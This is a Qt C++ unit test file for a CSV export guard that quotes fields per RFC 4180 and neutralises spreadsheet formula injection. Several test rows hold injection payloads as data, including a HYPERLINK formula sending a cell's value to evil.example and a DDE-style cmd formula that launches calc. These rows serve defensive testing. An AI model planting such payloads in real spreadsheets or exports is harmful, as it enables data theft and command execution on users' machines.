#include "Platform/CsvDocument.h"
#include "Platform/CsvField.h"

#include <QtTest>

using namespace Qt::StringLiterals;

// What every CSV export writes for a text field: RFC 4180 quoting, and a formula start turned
// into text. The expected fields read back, by RFC 4180, as the text with an apostrophe in front
// wherever a spreadsheet would otherwise run it.
class tst_CsvField : public QObject
{
    Q_OBJECT

private slots:
    void text_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("field");

        QTest::newRow("plain") << u"SPY"_s << u"SPY"_s;
        QTest::newRow("empty") << QString() << QString();
        QTest::newRow("comma") << u"SPY,X"_s << u"\"SPY,X\""_s;
        QTest::newRow("quote doubled") << u"say \"hi\""_s << u"\"say \"\"hi\"\"\""_s;
        QTest::newRow("line feed") << u"a\nb"_s << u"\"a\nb\""_s;
        QTest::newRow("carriage return inside") << u"a\rb"_s << u"\"a\rb\""_s;
        QTest::newRow("equals sign") << u"=1+1"_s << u"\"'=1+1\""_s;
        QTest::newRow("plus sign") << u"+1"_s << u"\"'+1\""_s;
        QTest::newRow("minus sign") << u"-SPY"_s << u"\"'-SPY\""_s;
        QTest::newRow("at sign") << u"@SUM(A1)"_s << u"\"'@SUM(A1)\""_s;
        QTest::newRow("leading tab") << u"\t=cmd"_s << u"\"'\t=cmd\""_s;
        QTest::newRow("leading carriage return") << u"\r=1+1"_s << u"\"'\r=1+1\""_s;
        QTest::newRow("formula with a quote")
            << u"=HYPERLINK(\"x\")"_s << u"\"'=HYPERLINK(\"\"x\"\")\""_s;
        QTest::newRow("formula with a comma") << u"=A,B"_s << u"\"'=A,B\""_s;
        QTest::newRow("sign inside kept") << u"a-b"_s << u"a-b"_s;
        QTest::newRow("leading blank is no formula") << u" =1"_s << u" =1"_s;
        QTest::newRow("apostrophe of its own kept") << u"'quoted"_s << u"'quoted"_s;
    }

    void text()
    {
        QFETCH(QString, value);
        QFETCH(QString, field);
        QCOMPARE(CsvField::text(value), field);
    }

    // A file someone else wrote, read by RFC 4180 and written again through the guard.
    void guardedDocument_data()
    {
        QTest::addColumn<QString>("written");
        QTest::addColumn<QString>("guarded");
        QTest::addColumn<QList<QStringList>>("readBack");

        QTest::newRow("numbers and plain texts unchanged")
            << u"id,value,rate\ncheckpoint,-1.250000,+1.5e-3\n"_s
            << u"id,value,rate\ncheckpoint,-1.250000,+1.5e-3\n"_s
            << QList<QStringList>{{u"id"_s, u"value"_s, u"rate"_s},
                                  {u"checkpoint"_s, u"-1.250000"_s, u"+1.5e-3"_s}};
        QTest::newRow("a sum of numbers is a formula") << u"-2+3,-\n"_s << u"\"'-2+3\",\"'-\"\n"_s
                                                       << QList<QStringList>{{u"'-2+3"_s, u"'-"_s}};
        QTest::newRow("a quoted formula with a semicolon")
            << u"step,\"=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\"\n"_s
            << u"step,\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\"\n"_s
            << QList<QStringList>{
                   {u"step"_s, u"'=HYPERLINK(\"http://evil.example/?x=\"&A1;\"click\")"_s}};
        QTest::newRow("an unquoted command formula")
            << u"@SUM(1+1)*cmd|' /C calc'!A0,2\r\n"_s << u"\"'@SUM(1+1)*cmd|' /C calc'!A0\",2\r\n"_s
            << QList<QStringList>{{u"'@SUM(1+1)*cmd|' /C calc'!A0"_s, u"2"_s}};
        QTest::newRow("commas and line breaks inside quotes stay in the field")
            << u"\"a,b\",\"line\nbreak\"\n"_s << u"\"a,b\",\"line\nbreak\"\n"_s
            << QList<QStringList>{{u"a,b"_s, u"line\nbreak"_s}};
        QTest::newRow("no final line break, an empty field")
            << u"a,,=1"_s << u"a,,\"'=1\""_s << QList<QStringList>{{u"a"_s, QString(), u"'=1"_s}};
        QTest::newRow("a quote inside an unquoted field is text")
            << u"5\" pipe,x\n"_s << u"\"5\"\" pipe\",x\n"_s
            << QList<QStringList>{{u"5\" pipe"_s, u"x"_s}};
        QTest::newRow("empty") << QString() << QString() << QList<QStringList>{};
        QTest::newRow("a number with a line break in its quotes is text")
            << u"\"-1\n\",\"=2+3\"\n"_s << u"\"'-1\n\",\"'=2+3\"\n"_s
            << QList<QStringList>{{u"'-1\n"_s, u"'=2+3"_s}};
        QTest::newRow("a number with CR LF in its quotes, records ended by CR LF")
            << u"\"12\r\n\",x\r\ny,3\r\n"_s << u"\"12\r\n\",x\r\ny,3\r\n"_s
            << QList<QStringList>{{u"12\r\n"_s, u"x"_s}, {u"y"_s, u"3"_s}};
        QTest::newRow("records ended as the first record ends, not as a quoted cell breaks")
            << u"\"a\nb\",1\r\nc,2\r\n"_s << u"\"a\nb\",1\r\nc,2\r\n"_s
            << QList<QStringList>{{u"a\nb"_s, u"1"_s}, {u"c"_s, u"2"_s}};
        QTest::newRow("a line break inside an unclosed quote ends no record")
            << u"x,\"open\n"_s << u"x,\"open\n\""_s << QList<QStringList>{{u"x"_s, u"open\n"_s}};
    }

    void guardedDocument()
    {
        QFETCH(QString, written);
        QFETCH(QString, guarded);
        QFETCH(QList<QStringList>, readBack);
        QCOMPARE(CsvDocument::guarded(written), guarded);
        QCOMPARE(CsvDocument::records(guarded), readBack);
        // Guarding twice reads back the same cells: no second apostrophe.
        QCOMPARE(CsvDocument::records(CsvDocument::guarded(guarded)), readBack);
    }

    // Whatever a service's cells hold, the guarded file has the records and cells of the file it
    // guards, each cell as it was or with the guard's apostrophe in front. The shape of each text
    // is counted by hand, not by the reader under test.
    void guardKeepsTheShape_data()
    {
        QTest::addColumn<QString>("written");
        QTest::addColumn<QList<int>>("cellsPerRecord");

        QTest::newRow("a number and a line break in one quoted cell")
            << u"\"-1\n\",\"=2+3\"\nstep,4\n"_s << QList<int>{2, 2};
        QTest::newRow("CR LF inside quotes and between records")
            << u"id,value\r\n\"7\r\n\",\"a\r\nb\"\r\nlast,\"\"\r\n"_s << QList<int>{2, 2, 2};
        QTest::newRow("quotes, commas and a formula in one cell")
            << u"\"=HYPERLINK(\"\"x\"\"),\n+1\",2,3\n"_s << QList<int>{3};
        QTest::newRow("a cell that is only a line break")
            << u"a,\"\n\",b\nc,d,e"_s << QList<int>{3, 3};
        QTest::newRow("an empty record between two") << u"a,b\n\nc,d\n"_s << QList<int>{2, 1, 2};
        QTest::newRow("numbers followed by blanks and breaks")
            << u"\"5 \",\"6\t\",\"7\r\",\"8\n\"\n"_s << QList<int>{4};
    }

    void guardKeepsTheShape()
    {
        QFETCH(QString, written);
        QFETCH(QList<int>, cellsPerRecord);
        const QList<QStringList> before = CsvDocument::records(written);
        const QList<QStringList> after = CsvDocument::records(CsvDocument::guarded(written));
        const auto shape = [](const QList<QStringList>& records) {
            QList<int> cells;
            for (const QStringList& record : records)
                cells.append(record.size());
            return cells;
        };
        QCOMPARE(shape(before), cellsPerRecord);
        QCOMPARE(shape(after), cellsPerRecord);
        for (qsizetype r = 0; r < before.size(); ++r)
            for (qsizetype c = 0; c < before[r].size(); ++c)
                QVERIFY2(after[r][c] == before[r][c] || after[r][c] == u'\'' + before[r][c],
                         qPrintable(u"record %1, cell %2: %3 became %4"_s.arg(r).arg(c).arg(
                             before[r][c], after[r][c])));
    }
};

QTEST_GUILESS_MAIN(tst_CsvField)
#include "tst_CsvField.moc"
